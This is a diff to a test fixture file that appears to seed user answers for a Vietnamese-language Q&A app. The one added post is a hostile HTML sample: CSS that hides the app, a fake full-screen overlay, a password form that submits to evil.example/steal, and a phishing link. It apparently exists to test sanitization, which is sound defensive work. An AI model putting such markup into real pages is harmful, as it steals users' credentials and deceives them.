@@ -79,4 +79,19 @@ export const userAnswers = [
     deletedAt: '2024-05-11T12:00:00.000Z',
   }),
   post('p_2002', 'q_1001', '2024-05-12T03:00:00.000Z', '<p>$x_1 = 2$, $x_2 = 3$.</p>', tuan),
+  // Another user's answer that tries to restyle the app, cover it, ask for a
+  // password and lead the app itself to a foreign page.
+  post(
+    'p_2009',
+    'q_1002',
+    '2024-05-11T09:00:00.000Z',
+    [
+      '<style>body, ion-app { display: none !important; background: #c00 !important; }</style>',
+      '<p>Lời giải lạ vô hại: $a = \\frac{F}{m} = 5$.</p>',
+      '<div style="position:fixed;inset:0;z-index:99999;background:#c00">Lớp phủ giả</div>',
+      '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Đăng nhập</button></form>',
+      '<p><a href="https://evil.example/phish">Xem lời giải đầy đủ</a></p>',
+    ].join(''),
+    tuan,
+  ),
 ];
